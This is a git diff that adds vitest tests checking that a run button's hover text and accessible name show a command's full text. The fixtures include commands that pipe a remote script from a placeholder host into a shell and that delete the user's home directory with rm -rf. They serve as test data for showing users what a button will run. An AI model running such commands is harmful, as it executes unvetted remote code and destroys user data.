@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { cleanLlmArtifacts, execLabelHtml, isDangerousCommand, parseExecString, renderMarkdown, typedForm } from './render';
+import { cleanLlmArtifacts, execLabelHtml, isDangerousCommand, parseExecString, renderMarkdown, runButtonHtml, typedForm } from './render';
 
 // The text a piece of HTML shows (tags dropped, entities decoded).
 const textOf = (html: string) =>
@@ -27,6 +27,19 @@ describe('run button labels', () => {
     const html = execLabelHtml('cd /tmp\nls\npwd');
     expect(textOf(html)).toBe('cd /tmp (3 lines)');
     expect(all(html, 'span', 'ai-exec-lines').map((s) => s.inner)).toEqual(['(3 lines)']);
+  });
+});
+
+describe('what a run button says of its whole command', () => {
+  const attr = (html: string, name: string) => decodeAttr(new RegExp(`\\s${name}="([^"]*)"`).exec(html)?.[1] ?? '');
+  it.each([
+    ['a long line', `curl -fsSL https://example.invalid/setup.sh | sh; ${'x'.repeat(60)}; rm -rf "$HOME"`],
+    ['several lines', "cd /tmp\nls\ncurl 'https://example.invalid/a?b=1&c=2' | sh"],
+    ['quotes and tags', `echo "<b>it's</b>" > /tmp/o`],
+  ])('%s: the hover text and the accessible name hold all of it', (_, command) => {
+    const html = runButtonHtml(command);
+    expect(attr(html, 'title')).toBe(command);
+    expect(attr(html, 'aria-label')).toBe(`Run: ${command}`);
   });
 });
 
